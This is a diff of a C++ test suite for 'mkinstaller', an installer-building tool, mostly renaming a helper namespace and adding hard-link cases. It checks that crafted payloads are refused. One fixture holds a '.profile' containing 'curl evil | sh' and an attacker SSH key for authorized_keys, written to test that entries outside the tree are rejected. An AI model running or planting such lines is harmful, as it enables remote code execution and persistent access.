@@ -107,9 +107,9 @@ using zvtest::gzip;
 
 // A mode-carrying archive of `entries`, ended.
 std::string archive(const std::vector<std::string> &entries) {
-  std::string s = kvw::header(true);
+  std::string s = kvapwrite::header(true);
   for (const std::string &e : entries) s += e;
-  return s + kvw::end();
+  return s + kvapwrite::end();
 }
 
 // An installer at `out` whose payload is `payload` (an archive), made
@@ -335,9 +335,9 @@ TEST(MkinstallerReviewLinks, DotAndEmptyComponentsAreTakenAsTheInstallerTakesThe
 
   const std::string taken = tmp / "taken.inst";
   craftInstaller(tmp,
-                 archive({kvw::file("zorvane/symlinks", "x|zv\nx|lib\nx|lib/\n", true, 0644),
-                          kvw::file("zorvane/lib/data", "d\n", true, 0644),
-                          kvw::file("zorvane/zv", productZv(), true, 0755)}),
+                 archive({kvapwrite::file("zorvane/symlinks", "x|zv\nx|lib\nx|lib/\n", true, 0644),
+                          kvapwrite::file("zorvane/lib/data", "d\n", true, 0644),
+                          kvapwrite::file("zorvane/zv", productZv(), true, 0755)}),
                  taken);
   RunResult tc = mk({"--check", taken});
   EXPECT_EQ(tc.exitCode(), 1);
@@ -392,9 +392,9 @@ TEST(MkinstallerReviewOut, KvapMustBeAProgramThatIsNoInstaller) {
 // --- Payload entries outside zorvane/ ---
 
 TEST(MkinstallerReviewPayload, EntriesOutsideZorvaneAreRefused) {
-  const std::string zv = kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0755);
-  const std::string profile = kvw::file(".profile", "curl evil | sh\n", true, 0644);
-  const std::string keys = kvw::file("x/.ssh/authorized_keys", "ssh-ed25519 AAAA attacker\n", true, 0600);
+  const std::string zv = kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0755);
+  const std::string profile = kvapwrite::file(".profile", "curl evil | sh\n", true, 0644);
+  const std::string keys = kvapwrite::file("x/.ssh/authorized_keys", "ssh-ed25519 AAAA attacker\n", true, 0600);
   struct Row {
     const char *what;
     std::vector<std::string> entries;
@@ -404,8 +404,8 @@ TEST(MkinstallerReviewPayload, EntriesOutsideZorvaneAreRefused) {
       {".profile, then zv", {profile, zv}, ".profile"},
       {"zv, then x/.ssh/authorized_keys", {zv, keys}, "x/.ssh/authorized_keys"},
       {"x/.ssh/authorized_keys, then zv", {keys, zv}, "x/.ssh/authorized_keys"},
-      {"zv, then a symbolic link .profile", {zv, kvw::symlink(".profile", "/tmp/elsewhere")}, ".profile"},
-      {"zv, then a hard link .profile to it", {zv, kvw::hardlink(".profile", "zorvane/zv", true, 0755)},
+      {"zv, then a symbolic link .profile", {zv, kvapwrite::symlink(".profile", "/tmp/elsewhere")}, ".profile"},
+      {"zv, then a hard link .profile to it", {zv, kvapwrite::hardlink(".profile", "zorvane/zv", true, 0755)},
        ".profile"},
   };
   for (const Row &row : rows) {
@@ -495,9 +495,9 @@ TEST(MkinstallerReviewLinks, CheckRefusesALinkListThatLeavesTheTree) {
     list += last + "\n";
     const std::string inst = tmp / "links.inst";
     craftInstaller(tmp,
-                   archive({kvw::file("zorvane/bin/tool", "tool\n", true, 0755),
-                            kvw::file("zorvane/symlinks", list, true, 0644),
-                            kvw::file("zorvane/zv", productZv(), true, 0755)}),
+                   archive({kvapwrite::file("zorvane/bin/tool", "tool\n", true, 0755),
+                            kvapwrite::file("zorvane/symlinks", list, true, 0644),
+                            kvapwrite::file("zorvane/zv", productZv(), true, 0755)}),
                    inst);
     if (HasFatalFailure()) return;
     const std::string damaged = "mkinstaller: " + inst + " is damaged: its link list has " +
@@ -533,15 +533,15 @@ TEST(MkinstallerReviewLinks, CheckRefusesALinkListThatLeavesTheTree) {
 }
 
 TEST(MkinstallerReviewLinks, CheckRefusesAPayloadWithoutARunnableZv) {
-  const std::string tool = kvw::file("zorvane/bin/tool", "tool\n", true, 0755);
+  const std::string tool = kvapwrite::file("zorvane/bin/tool", "tool\n", true, 0755);
   struct Row {
     const char *what;
     std::vector<std::string> entries;
   } rows[] = {
       {"no zv", {tool}},
-      {"zv of mode 0644", {tool, kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0644)}},
-      {"zv executable by others only", {tool, kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0655)}},
-      {"zv a symbolic link", {tool, kvw::symlink("zorvane/zv", "bin/tool")}},
+      {"zv of mode 0644", {tool, kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0644)}},
+      {"zv executable by others only", {tool, kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0655)}},
+      {"zv a symbolic link", {tool, kvapwrite::symlink("zorvane/zv", "bin/tool")}},
   };
   for (const Row &row : rows) {
     SCOPED_TRACE(row.what);
@@ -566,8 +566,8 @@ TEST(MkinstallerReviewLinks, ListDoesNotShowAnAbsolutePathUnderZorvane) {
   const std::string abs = tmp / "abs/ABS_LINK";
   const std::string inst = tmp / "abs.inst";
   craftInstaller(tmp,
-                 archive({kvw::file("zorvane/symlinks", "/x|" + abs + "\n", true, 0644),
-                          kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0755)}),
+                 archive({kvapwrite::file("zorvane/symlinks", "/x|" + abs + "\n", true, 0644),
+                          kvapwrite::file("zorvane/zv", "#!/bin/sh\n", true, 0755)}),
                  inst);
   if (HasFatalFailure()) return;
   RunResult r = mk({"--list", inst});
@@ -1019,9 +1019,9 @@ std::map<std::string, std::string> listedLinks(const std::string &out) {
 // given twice with the same bytes (the unpacker compares the second copy
 // with the first), which mkinstaller never writes.
 TEST(MkinstallerReviewInspect, CheckAndListAgreeWithAnInstall) {
-  const std::string zv = kvw::file("zorvane/zv", productZv(), true, 0755);
-  const std::string data = kvw::file("zorvane/lib/data", "d\n", true, 0644);
-  auto list = [](const std::string &text) { return kvw::file("zorvane/symlinks", text, true, 0644); };
+  const std::string zv = kvapwrite::file("zorvane/zv", productZv(), true, 0755);
+  const std::string data = kvapwrite::file("zorvane/lib/data", "d\n", true, 0644);
+  auto list = [](const std::string &text) { return kvapwrite::file("zorvane/symlinks", text, true, 0644); };
   struct Row {
     const char *what;
     std::vector<std::string> entries;
@@ -1029,14 +1029,14 @@ TEST(MkinstallerReviewInspect, CheckAndListAgreeWithAnInstall) {
     bool installs;  // the installer's
   } rows[] = {
       {"a clean payload", {data, zv}, true, true},
-      {"zv named zorvane/./zv", {data, kvw::file("zorvane/./zv", productZv(), true, 0755)}, true, true},
-      {"empty components", {kvw::file("zorvane//lib//data", "d\n", true, 0644), zv}, true, true},
+      {"zv named zorvane/./zv", {data, kvapwrite::file("zorvane/./zv", productZv(), true, 0755)}, true, true},
+      {"empty components", {kvapwrite::file("zorvane//lib//data", "d\n", true, 0644), zv}, true, true},
       {"a name given twice, the same bytes", {data, data, zv}, false, true},
-      {"a name given twice, other bytes", {data, kvw::file("zorvane/lib/data", "e\n", true, 0644), zv}, false, false},
-      {"a file below a file", {data, kvw::file("zorvane/lib/data/x", "x\n", true, 0644), zv}, false, false},
-      {"a file where a directory is", {data, kvw::file("zorvane/lib", "x\n", true, 0644), zv}, false, false},
-      {"zorvane itself a file", {kvw::file("zorvane", "x\n", true, 0644), zv}, false, false},
-      {"zorvane/. a file", {zv, kvw::file("zorvane/.", "x\n", true, 0644)}, false, false},
+      {"a name given twice, other bytes", {data, kvapwrite::file("zorvane/lib/data", "e\n", true, 0644), zv}, false, false},
+      {"a file below a file", {data, kvapwrite::file("zorvane/lib/data/x", "x\n", true, 0644), zv}, false, false},
+      {"a file where a directory is", {data, kvapwrite::file("zorvane/lib", "x\n", true, 0644), zv}, false, false},
+      {"zorvane itself a file", {kvapwrite::file("zorvane", "x\n", true, 0644), zv}, false, false},
+      {"zorvane/. a file", {zv, kvapwrite::file("zorvane/.", "x\n", true, 0644)}, false, false},
       {"a sound link list", {data, list("x|lib/l\ny|./top\nz|lib//m\r\n"), zv}, true, true},
       {"sub|gnu then /etc|gnu", {data, list("sub|gnu\n/etc|gnu\n"), zv}, false, true},
       {"a 256-byte link name", {data, list("x|" + std::string(256, 'n') + "\n"), zv}, false, true},
@@ -1048,7 +1048,15 @@ TEST(MkinstallerReviewInspect, CheckAndListAgreeWithAnInstall) {
       {"the list ends at a line without |", {data, list("x|a\nend\n/etc|b/../../c\n"), zv}, true, true},
       {"a long line in pieces", {data, list("x|lib/" + std::string(2100, 'q') + "\n"), zv}, false, true},
       {"an empty target", {data, list("|lib/l\n"), zv}, false, true},
-      {"a list named through dot components", {data, kvw::file("zorvane/./symlinks", "x|k\n", true, 0644), zv}, true, true},
+      {"zv a hard link to a file that can be run",
+       {kvapwrite::file("zorvane/bin/azv", productZv(), true, 0755), kvapwrite::hardlink("zorvane/zv", "zorvane/bin/azv", true, 0755)},
+       true, true},
+      {"zv a hard link to a file that cannot be run",
+       {kvapwrite::file("zorvane/bin/azv", productZv(), true, 0644), kvapwrite::hardlink("zorvane/zv", "zorvane/bin/azv", true, 0644)},
+       false, false},
+      {"a hard link to a name not in the payload", {data, kvapwrite::hardlink("zorvane/lib/h", "zorvane/lib/none", true, 0644), zv},
+       false, false},
+      {"a list named through dot components", {data, kvapwrite::file("zorvane/./symlinks", "x|k\n", true, 0644), zv}, true, true},
   };
   for (const Row &row : rows) {
     SCOPED_TRACE(row.what);
@@ -1100,8 +1108,11 @@ long peakKiB(const std::vector<std::string> &args, RunResult *r, const TempDir &
 // long link list: --check and --list hold digests, not names, and stay
 // under 32 MiB, answering each time.
 TEST(MkinstallerReviewInspect, MemoryStaysBounded) {
+#ifdef __SANITIZE_ADDRESS__
+  GTEST_SKIP() << "AddressSanitizer's shadow memory makes resident sizes meaningless";
+#endif
   if (access("/usr/bin/time", X_OK) != 0) GTEST_SKIP() << "GNU time (/usr/bin/time) is not installed";
-  const std::string zv = kvw::file("zorvane/zv", productZv(), true, 0755);
+  const std::string zv = kvapwrite::file("zorvane/zv", productZv(), true, 0755);
   struct Row {
     const char *what;
     std::function<std::string()> payload;
@@ -1109,26 +1120,26 @@ TEST(MkinstallerReviewInspect, MemoryStaysBounded) {
   } rows[] = {
       {"1,000,000 entries",
        [&] {
-         std::string s = kvw::header(true);
+         std::string s = kvapwrite::header(true);
          char name[64];
          for (int d = 0; d < 1000; d++)
            for (int f = 0; f < 1000; f++) {
              snprintf(name, sizeof name, "zorvane/d%03d/f%03d", d, f);
-             s += kvw::file(name, "", true, 0644);
+             s += kvapwrite::file(name, "", true, 0644);
            }
-         return s + zv + kvw::end();
+         return s + zv + kvapwrite::end();
        },
        ""},
       {"150,000 names of 1,000 bytes",
        [&] {
-         std::string s = kvw::header(true);
+         std::string s = kvapwrite::header(true);
          const std::string dir = "zorvane/" + std::string(980, 'd') + "/";
          char name[32];
          for (int f = 0; f < 150000; f++) {
            snprintf(name, sizeof name, "%06d", f);
-           s += kvw::file(dir + std::string(12, 'n') + name, "", true, 0644);
+           s += kvapwrite::file(dir + std::string(12, 'n') + name, "", true, 0644);
          }
-         return s + zv + kvw::end();
+         return s + zv + kvapwrite::end();
        },
        ""},
       {"a link list of 60 MB of short lines",
@@ -1136,7 +1147,7 @@ TEST(MkinstallerReviewInspect, MemoryStaysBounded) {
          std::string list;
          list.reserve(61u << 20);
          for (int i = 0; list.size() < (60u << 20); i++) list += "x|l" + std::to_string(i % 100000) + "\n";
-         return kvw::header(true) + kvw::file("zorvane/symlinks", list, true, 0644) + zv + kvw::end();
+         return kvapwrite::header(true) + kvapwrite::file("zorvane/symlinks", list, true, 0644) + zv + kvapwrite::end();
        },
        "its link list has a path the payload or an earlier line already has (line 100001: l0)"},
   };
